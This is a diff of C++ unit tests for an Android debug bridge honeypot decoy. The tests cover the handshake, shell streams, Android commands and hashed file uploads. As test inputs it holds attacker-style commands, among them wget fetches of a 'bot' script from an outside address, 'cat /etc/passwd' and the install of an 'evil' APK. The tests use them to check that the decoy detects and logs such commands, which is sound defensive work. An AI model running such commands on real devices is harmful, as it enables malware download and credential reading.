@@ -1,11 +1,13 @@
 // The Android debug bridge decoy: frame checks, the handshake, shell streams, the Android
 // commands and the file-sync service.
+#include "device/adb.h"
+
 #include <gtest/gtest.h>
 
 #include <vector>
 
-#include "device/adb.h"
 #include "device/decoys.h"
+#include "device/testing/refusal.h"
 #include "sdk/encoding.h"
 #include "sdk/sha256.h"
 #include "testkit/conversation.h"
@@ -13,6 +15,7 @@
 namespace decoys {
 namespace {
 
+using testing::RefusalEvidence;
 using testkit::Conversation;
 using namespace std::literals;
 
@@ -32,7 +35,9 @@ struct Sent {
   std::string payload;
   bool operator==(const Sent&) const = default;
 };
-void PrintTo(const Sent& s, std::ostream* os) { *os << s.command << "(" << s.arg0 << "," << s.arg1 << ") " << testing::PrintToString(s.payload); }
+void PrintTo(const Sent& s, std::ostream* os) {
+  *os << s.command << "(" << s.arg0 << "," << s.arg1 << ") " << ::testing::PrintToString(s.payload);
+}
 
 // The frames the decoy sent.
 std::vector<Sent> Frames(std::string_view data) {
@@ -44,7 +49,8 @@ std::vector<Sent> Frames(std::string_view data) {
       break;
     }
     const uint32_t c = r.frame.command;
-    const char letters[4] = {static_cast<char>(c), static_cast<char>(c >> 8), static_cast<char>(c >> 16), static_cast<char>(c >> 24)};
+    const char letters[4] = {static_cast<char>(c), static_cast<char>(c >> 8), static_cast<char>(c >> 16),
+                             static_cast<char>(c >> 24)};
     out.push_back({std::string(letters, 4), r.frame.arg0, r.frame.arg1, std::string(r.frame.payload)});
     data.remove_prefix(r.size);
   }
@@ -58,11 +64,6 @@ std::string Written(const std::vector<Sent>& frames) {
     if (f.command == "WRTE") out += f.payload;
   }
   return out;
-}
-
-std::string RefusalOf(const sdk::Output& out) {
-  if (out.events.size() != 1 || !out.close || out.events[0].kind != "protocol-error") return "";
-  return out.events[0].evidence;
 }
 
 // A connection after the handshake.
@@ -118,10 +119,10 @@ TEST(ADB, TheHandshakeComesFirstAndOnce) {
   EXPECT_TRUE(c.Send(hello.substr(0, 30)).data.empty());
   const sdk::Output out = c.Send(hello.substr(30));
   EXPECT_EQ(Frames(out.data), (std::vector<Sent>{{"CNXN", 0x01000000, 4096,
-                                                 "device::ro.product.name=android_tv;ro.product.model=Bravia 4K;"
-                                                 "ro.product.device=tvbox;\0"s}}));
+                                                  "device::ro.product.name=android_tv;ro.product.model=Bravia 4K;"
+                                                  "ro.product.device=tvbox;\0"s}}));
   EXPECT_TRUE(out.events.empty());
-  EXPECT_EQ(RefusalOf(c.Send(Connect())), "Unsupported or repeated ADB negotiation");
+  EXPECT_EQ(RefusalEvidence(c.Send(Connect())), "Unsupported or repeated ADB negotiation");
 
   const struct {
     std::string bytes;
@@ -134,22 +135,22 @@ TEST(ADB, TheHandshakeComesFirstAndOnce) {
   for (const auto& row : rows) {
     Conversation fresh(ADB);
     fresh.Connect();
-    EXPECT_EQ(RefusalOf(fresh.Send(row.bytes)), row.refusal);
+    EXPECT_EQ(RefusalEvidence(fresh.Send(row.bytes)), row.refusal);
   }
   Conversation zero_sum = Connected();
   std::string open = Frame(adb::kOPEN, 5, 0, "shell:id");
   open[16] = open[17] = open[18] = open[19] = 0;
-  EXPECT_EQ(RefusalOf(zero_sum.Send(open)), "Invalid ADB checksum");
+  EXPECT_EQ(RefusalEvidence(zero_sum.Send(open)), "Invalid ADB checksum");
   Conversation other = Connected();
-  EXPECT_EQ(RefusalOf(other.Send(Frame(adb::Word("AUTH"), 1, 0, "x"))), "Unsupported ADB command");
+  EXPECT_EQ(RefusalEvidence(other.Send(Frame(adb::Word("AUTH"), 1, 0, "x"))), "Unsupported ADB command");
 }
 
 TEST(ADB, AShellCommandAnswersOnItsOwnStream) {
   Conversation c = Connected();
   const sdk::Output out = c.Send(Frame(adb::kOPEN, 7, 0, std::string("shell:id\0", 9)));
-  EXPECT_EQ(Frames(out.data), (std::vector<Sent>{{"OKAY", 1, 7, ""},
-                                                 {"WRTE", 1, 7, "uid=0(root) gid=0(root) groups=0(root)\n"},
-                                                 {"CLSE", 1, 7, ""}}));
+  EXPECT_EQ(
+      Frames(out.data),
+      (std::vector<Sent>{{"OKAY", 1, 7, ""}, {"WRTE", 1, 7, "uid=0(root) gid=0(root) groups=0(root)\n"}, {"CLSE", 1, 7, ""}}));
   ASSERT_EQ(out.events.size(), 2u);
   EXPECT_EQ(out.events[0].detection, "access.command");
   EXPECT_EQ(out.events[0].summary, "Requested an Android debugging service");
@@ -158,7 +159,7 @@ TEST(ADB, AShellCommandAnswersOnItsOwnStream) {
   EXPECT_EQ(out.events[1].evidence, "id");
 
   EXPECT_EQ(Frames(c.Send(Frame(adb::kOPEN, 8, 0, "jdwp:1")).data), (std::vector<Sent>{{"CLSE", 0, 8, ""}}));
-  EXPECT_EQ(RefusalOf(c.Send(Frame(adb::kWRTE, 8, 2, "x"))), "Unknown ADB stream");
+  EXPECT_EQ(RefusalEvidence(c.Send(Frame(adb::kWRTE, 8, 2, "x"))), "Unknown ADB stream");
 }
 
 TEST(ADB, LongOutputIsCutAndMarked) {
@@ -186,7 +187,7 @@ TEST(ADB, TheInteractiveShellRunsAndroidCommands) {
       {"getprop a b\n", "Unsupported arguments\n", "access.command"},
       {"am start -n com.evil/.Main\n", "Starting: Intent\n", "risk.execution"},
       {"am force-stop x\n", "Unsupported arguments\n", "access.command"},
-      {"pm install -r /data/local/tmp/evil.APK\n", "Success\n", "risk.execution"},
+      {"pm 'install' '/data/local/tmp/evil.APK'\n", "Success\n", "risk.execution"},
       {"pm list packages\n", "package:com.android.settings\npackage:com.android.tv.launcher\npackage:evil\n", "access.command"},
       {"pm path com.x\n", "package:/system/app/com.x/base.apk\n", "access.command"},
       {"pm install notes.txt\n", "Unsupported arguments\n", "access.command"},
@@ -198,8 +199,10 @@ TEST(ADB, TheInteractiveShellRunsAndroidCommands) {
       {"settings get global\n", "Bad arguments\n", "access.command"},
       {"settings list global\n", "Unsupported arguments\n", "access.command"},
       {"uname -a\n", "Linux tvbox 4.9.269 aarch64\n", "access.command"},
-      {"ps\n", "USER PID PPID VSZ RSS WCHAN ADDR S NAME\nroot 1 0 0 0 0 0 S init\nroot 200 1 0 0 0 0 S adbd\n"
-               "system 300 1 0 0 0 0 S system_server\n", "access.command"},
+      {"ps\n",
+       "USER PID PPID VSZ RSS WCHAN ADDR S NAME\nroot 1 0 0 0 0 0 S init\nroot 200 1 0 0 0 0 S adbd\n"
+       "system 300 1 0 0 0 0 S system_server\n",
+       "access.command"},
       {"reboot\n", "", "risk.disruption"},
       {"cd /tmp && wget http://x/y\n", "", "risk.download"},
       {"cat /etc/passwd\n", "root:x:0:0:root:/root:/bin/sh\n", "access.command"},
@@ -217,8 +220,9 @@ TEST(ADB, TheInteractiveShellRunsAndroidCommands) {
   EXPECT_TRUE(Written(Frames(c.Send(Frame(adb::kWRTE, 4, 1, "pw")).data)).empty());
   EXPECT_EQ(Written(Frames(c.Send(Frame(adb::kWRTE, 4, 1, "d\n")).data)), "/tmp\nandroid:/ # ");
   EXPECT_EQ(Frames(c.Send(Frame(adb::kWRTE, 4, 1, "exit\n")).data), (std::vector<Sent>{{"OKAY", 1, 4, ""}, {"CLSE", 1, 4, ""}}));
-  EXPECT_EQ(RefusalOf(Connected().Send(Frame(adb::kOPEN, 4, 0, "shell:") + Frame(adb::kWRTE, 4, 1, std::string(4096, 'a')))),
-            "ADB command exceeds limit");
+  EXPECT_EQ(
+      RefusalEvidence(Connected().Send(Frame(adb::kOPEN, 4, 0, "shell:") + Frame(adb::kWRTE, 4, 1, std::string(4096, 'a')))),
+      "ADB command exceeds limit");
 }
 
 std::string Request(std::string_view id, std::string_view payload) {
@@ -254,7 +258,8 @@ TEST(ADBSync, UploadsAreHashedAcrossCallsAndNeverStored) {
   Conversation c = Syncing();
   const std::string content = "#!/bin/sh\nwget http://203.0.113.7/bot\n";
   // The upload arrives over three calls; the running hash travels in the session state.
-  EXPECT_TRUE(Written(Frames(Sync(c, Request("SEND", "/data/local/tmp/x.sh,493") + Request("DATA", content).substr(0, 20)).data)).empty());
+  EXPECT_TRUE(Written(Frames(Sync(c, Request("SEND", "/data/local/tmp/x.sh,493") + Request("DATA", content).substr(0, 20)).data))
+                  .empty());
   EXPECT_TRUE(Written(Frames(Sync(c, Request("DATA", content).substr(20)).data)).empty());
   sdk::Output out = Sync(c, Request("DONE", 1700000000));
   EXPECT_EQ(Written(Frames(out.data)), Request("OKAY", 0u));
@@ -262,9 +267,15 @@ TEST(ADBSync, UploadsAreHashedAcrossCallsAndNeverStored) {
   EXPECT_EQ(out.events[0].detection, "risk.execution");
   EXPECT_EQ(out.events[0].kind, "file-transfer");
   EXPECT_EQ(out.events[0].summary, "Uploaded application or executable content to the Android decoy");
-  EXPECT_EQ(out.events[0].evidence, "path=\"/data/local/tmp/x.sh\" bytes=" + std::to_string(content.size()) +
-                                        " sha256=" + sdk::SHA256Hex(content));
+  EXPECT_EQ(out.events[0].evidence,
+            "path=\"/data/local/tmp/x.sh\" bytes=" + std::to_string(content.size()) + " sha256=" + sdk::SHA256Hex(content));
   EXPECT_EQ(c.state().find("wget"), std::string::npos);
+
+  // A call between the start of an upload and its data leaves the running hash alone.
+  Sync(c, Request("SEND", "/sdcard/later.txt,33188"));
+  Sync(c, Request("STAT", "/sdcard/later.txt"));
+  out = Sync(c, Request("DATA", "late") + Request("DONE", 0u));
+  EXPECT_EQ(out.events.at(0).evidence, "path=\"/sdcard/later.txt\" bytes=4 sha256=" + sdk::SHA256Hex("late"));
 
   out = Sync(c, Request("SEND", "/sdcard/notes.txt,33188") + Request("DATA", "ab") + Request("DATA", "c") + Request("DONE", 0u));
   ASSERT_EQ(out.events.size(), 1u);
@@ -285,7 +296,8 @@ TEST(ADBSync, FailuresAreAnsweredInTheProtocol) {
       {Request("SEND", "/big,33188") + Request("DATA", limit) + Request("DONE", 0u),
        Fail("file transfer limit reached") + Fail("no transfer in progress")},
       {Request("SEND", "/max,33188") + Request("DATA", std::string(32768, 'm')) + Request("DONE", 0u), Request("OKAY", 0u)},
-      {Request("DATA", "x") + Request("STAT", "/nothing"), Fail("no transfer in progress") + Request("STAT", 0u) + Request("", 0u) + Request("", 0u)},
+      {Request("DATA", "x") + Request("STAT", "/nothing"),
+       Fail("no transfer in progress") + Request("STAT", 0u) + Request("", 0u) + Request("", 0u)},
       {Request("SEND", "/a,1") + Request("SEND", "/b,1"), Fail("invalid transfer state")},
       {Request("SEND", "relative,420"), Fail("invalid file path")},
       {Request("SEND", "/x,rw"), Fail("invalid file mode")},
